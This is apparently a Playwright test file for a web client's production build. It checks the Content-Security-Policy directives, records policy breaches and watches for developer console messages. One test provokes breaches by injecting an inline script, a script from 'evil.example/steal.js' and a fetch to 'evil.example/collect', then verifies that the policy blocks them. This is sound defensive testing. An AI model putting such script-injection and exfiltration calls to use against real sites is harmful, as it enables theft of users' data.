/*
 * Checks the built client in a browser: its Content-Security-Policy must hold while the client
 * still works, and its console must stay free of developer messages. Both tests sign in with
 * submitLogin and take the visible Profiili region as proof that it succeeded. In the first, a
 * listener set up before navigation gathers policy breaches inside the page; the list must be
 * empty after normal use and must then hold just the breaches the test provokes.
 */
import type { Page } from "@playwright/test";
import { expect, test } from "./fixtures";
import { loginPage, submitLogin } from "./login";
import { devServerOrigin } from "./servers";

interface Violation {
  directive: string;
  blocked: string;
}

/** Records every breach of the page's policy from the page's first script on. */
async function recordViolations(page: Page): Promise<() => Promise<Violation[]>> {
  // An init script runs ahead of the page's own scripts, so breaches during start-up count too. It
  // must be registered before page.goto, and each document load begins with a new, empty array.
  await page.addInitScript(() => {
    const seen: Violation[] = [];
    Object.assign(window, { policyViolations: seen });
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
  return () => page.evaluate(() => Reflect.get(window, "policyViolations") as Violation[]);
}

const profile = (page: Page) => page.getByRole("region", { name: "Profiili" });

test.describe("the production build", () => {
  test("carries a Content-Security-Policy that refuses inline and foreign script, and the client works under it", async ({
    page,
    consoleErrors,
  }) => {
    const violations = await recordViolations(page);
    await page.goto("/");

    const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
    await expect(meta).toHaveCount(1);
    const policy = await meta.getAttribute("content");
    const directives = new Map(
      (policy ?? "").split(";").map((directive) => {
        // "script-src 'self'" becomes the entry script-src with the list ["'self'"]. A null policy
        // gives one entry with an empty name, so the first expectation below fails on undefined.
        const [name = "", ...sources] = directive.trim().split(/\s+/);
        return [name, sources];
      }),
    );
    expect(directives.get("script-src")).toEqual(["'self'"]);
    expect(directives.get("object-src")).toEqual(["'none'"]);
    expect(directives.get("base-uri")).toEqual(["'self'"]);
    expect(directives.get("connect-src")).toContain(devServerOrigin);

    await submitLogin(page);
    await expect(profile(page)).toBeVisible();
    await page.waitForLoadState("networkidle");
    expect(await violations()).toEqual([]);
    // Has to come before the provoked breaches, since the browser reports those on the console
    // itself.
    expect(consoleErrors).toEqual([]);

    const ran = await page.evaluate(async () => {
      const inline = document.createElement("script");
      inline.textContent = "window.inlineRan = true";
      document.head.append(inline);
      const foreign = document.createElement("script");
      foreign.src = "https://evil.example/steal.js";
      document.head.append(foreign);
      // A fetch blocked by the policy rejects, which the second handler turns into false.
      const sent = await fetch("https://evil.example/collect").then(
        () => true,
        () => false,
      );
      return { inline: Reflect.get(window, "inlineRan") === true, sent };
    });
    expect(ran).toEqual({ inline: false, sent: false });
    // Breach events arrive on their own schedule, hence the poll, and sorting makes their order
    // irrelevant. The inline and the foreign script account for one script-src-elem each, the
    // fetch for connect-src.
    await expect
      .poll(async () => (await violations()).map(({ directive }) => directive).sort())
      .toEqual(["connect-src", "script-src-elem", "script-src-elem"]);
  });

  test("writes no developer noise to the console on the way to a framed screen", async ({ page }) => {
    const messages: string[] = [];
    // Attached before the first navigation so that messages logged during start-up are kept as
    // well.
    page.on("console", (message) => messages.push(`${message.type()}: ${message.text()}`));
    await page.goto("/");
    await expect(loginPage.button(page)).toBeVisible();

    await submitLogin(page);
    await expect(profile(page)).toBeVisible();
    // A framed screen: its header loads the developer settings.
    await page.getByRole("navigation").getByRole("button", { name: "Profiili", exact: true }).click();
    await expect(page.getByRole("heading", { name: "Profiili", level: 1 })).toBeVisible();
    await page.waitForLoadState("networkidle");
    expect(messages.filter((message) => /developer settings/i.test(message))).toEqual([]);
  });
});
